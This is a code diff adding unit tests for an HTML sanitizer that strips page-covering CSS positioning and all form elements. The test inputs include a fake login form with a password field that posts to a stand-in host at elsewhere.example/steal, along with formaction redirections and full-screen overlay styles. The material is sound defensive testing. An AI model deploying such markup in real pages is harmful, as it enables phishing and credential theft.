@@ -100,6 +100,50 @@ describe('sanitizeHtml', () => {
     ).toBeNull();
   });
 
+  it.each([
+    ['position:fixed;inset:0;z-index:2147483647;background:#fff', 'background'],
+    ['position: absolute; top: 0; left: 0; right: 0; bottom: 0; color: red', 'color'],
+    ['POSITION:FIXED;Z-INDEX:9;font-weight:bold', 'font-weight'],
+    ['posit\\ion:fixed;inset-inline-start:0;inset-block:0;text-align:center', 'text-align'],
+    ['transform:translateY(-500px);translate:0 -500px;rotate:1deg;scale:3;color:blue', 'color'],
+    ['offset-path:path("M0 0");margin:4px', 'margin'],
+  ])('keeps its box where it is: %s', (style, kept) => {
+    const doc = new DOMParser().parseFromString(
+      sanitizeHtml(`<div style='${style}'>x</div>`),
+      'text/html',
+    );
+    const div = doc.querySelector('div')!;
+    expect(div.textContent).toBe('x');
+    const names = Array.from(div.style).map((name) => name.toLowerCase());
+    expect(
+      names.filter((name) =>
+        /^(position|z-index|top|right|bottom|left|inset.*|transform|translate|rotate|scale|offset.*)$/.test(
+          name,
+        ),
+      ),
+    ).toEqual([]);
+    expect(div.style.getPropertyValue(kept)).not.toBe('');
+  });
+
+  it('drops a style left with nothing in it', () => {
+    expect(sanitizeHtml('<p style="position:fixed">x</p>')).toBe('<p>x</p>');
+  });
+
+  it.each([
+    '<form action="http://elsewhere.example/steal" method="post"><input type="password" name="p"><button>ورود</button></form>',
+    '<div><input name="u" form="f"><select name="s"><option>الف</option></select><textarea name="t">متن</textarea></div>',
+    '<p><button formaction="http://elsewhere.example/">ورود</button></p>',
+    '<a href="/x" form="f" action="http://elsewhere.example/">x</a>',
+  ])('keeps no form or form control: %s', (html) => {
+    const doc = new DOMParser().parseFromString(sanitizeHtml(html), 'text/html');
+    expect(doc.querySelectorAll('form, input, button, select, option, textarea')).toHaveLength(0);
+    expect(doc.querySelectorAll('[action], [formaction], [form]')).toHaveLength(0);
+  });
+
+  it('keeps the text of what it drops', () => {
+    expect(sanitizeHtml('<form><button>ورود</button></form>')).toBe('ورود');
+  });
+
   it.each([[null], [undefined], [''], [42]])('gives "" for %s', (value) => {
     expect(sanitizeHtml(value)).toBe('');
   });
